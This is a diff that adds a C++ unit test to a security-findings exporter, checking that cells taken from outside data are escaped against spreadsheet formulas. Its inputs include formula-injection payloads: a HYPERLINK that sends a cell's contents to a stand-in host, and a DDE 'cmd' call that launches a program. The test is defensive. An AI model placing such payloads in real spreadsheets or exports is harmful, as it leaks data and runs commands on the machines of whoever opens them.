@@ -126,6 +126,40 @@ TEST(ExportTest, TheSheetReadsBackFieldForField) {
   EXPECT_EQ(pythonRows(CSV(none)).size(), 1u);
 }
 
+// An uploaded advisory file and the host's package list are outside data:
+// every cell of theirs is guarded against formulas, while ids, versions and
+// numbers that begin with a letter or a digit stay as they are and sort.
+TEST(ExportTest, EveryCellFromOutsideIsGuarded) {
+  Fixture fx = fixture();
+  View v = fx.e.Views[0];
+  Finding& f = v.Finding;
+  f.Advisory = R"(=HYPERLINK("http://x.example/?"&B2,"open"))";
+  f.CVE = "+CVE-1";
+  f.Aliases = {"@alias"};
+  f.Vector = "-cmd|' /C calc'!A0";
+  f.Component.Name = "=pkg";
+  f.Component.Version = "@SUM(1)";
+  f.Fixed = "=1+1";
+  f.Link = "=link";
+  View plain = fx.e.Views[0];
+  plain.Finding.Advisory = "GHSA-aaaa-bbbb-cccc";
+  plain.Finding.Component.Version = "3.0.15-1~deb12u1";
+  plain.Finding.Fixed = "-1";
+  Export e = fx.e;
+  e.Views = {v, plain};
+  auto rows = pythonRows(CSV(e));
+  ASSERT_EQ(rows.size(), 3u);
+  const auto& got = rows[1];
+  const std::pair<size_t, std::string> guarded[] = {
+      {0, "'" + f.Advisory}, {1, "'+CVE-1"}, {2, "'@alias"}, {5, "'" + f.Vector},
+      {9, "'=pkg"},          {10, "'@SUM(1)"}, {11, "'=1+1"}, {24, "'=link"},
+  };
+  for (const auto& [col, want] : guarded) EXPECT_EQ(got[col], want) << rows[0][col];
+  EXPECT_EQ(rows[2][0], "GHSA-aaaa-bbbb-cccc");
+  EXPECT_EQ(rows[2][10], "3.0.15-1~deb12u1");
+  EXPECT_EQ(rows[2][11], "-1") << "a number is no formula";
+}
+
 TEST(ExportTest, TheReport) {
   Fixture fx = fixture();
   const std::string pdf = PDF(fx.e);
